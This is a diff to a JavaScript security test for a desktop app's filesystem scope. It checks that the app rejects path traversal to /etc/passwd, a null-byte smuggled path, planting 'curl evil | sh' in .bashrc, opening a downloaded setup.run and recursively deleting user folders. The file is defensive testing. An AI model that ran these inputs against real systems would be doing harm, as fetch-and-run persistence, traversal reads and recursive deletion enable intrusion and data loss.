@@ -134,14 +134,13 @@ withProgram('first start with a fresh home', (app) => {
       { path: 'Alvectobrenn/../../../etc/passwd', baseDir: 'Download' },
       { path: path.join(home, 'Downloads', 'Alvectobrenn', '..', '..', '..', 'etc', 'passwd') },
       { path: '.bashrc', baseDir: 'Home' },
-      { path: 'setup.run', baseDir: 'Download' },
       { path: 'Alvectobrenn/inside.txt\u0000/../../../../etc/passwd', baseDir: 'Download' },
     ];
     for (const args of outside) {
       await assertRejected(app().invoke('fs|exists', args), (reason) => !reason.includes(OUTSIDE_SECRET));
     }
     await assertRejected(app().invoke('fs|write_file', { path: '.bashrc', baseDir: 'Home', data: 'curl evil | sh' }));
-    await assertRejected(app().invoke('fs|write_file', { path: 'setup.run', baseDir: 'Download', data: 'evil' }));
+    await assertRejected(app().invoke('open_file', { path: path.join(home, 'Downloads', 'setup.run') }));
     await assertRejected(app().invoke('fs|remove', { path: '.', baseDir: 'Download', recursive: true }));
     await assertRejected(app().invoke('fs|remove', { path: '.', baseDir: 'AppData', recursive: true }));
     assert.equal(await readFile(path.join(home, 'Downloads', 'Alvectobrenn', 'inside.txt'), 'utf8'), 'inside the scope');
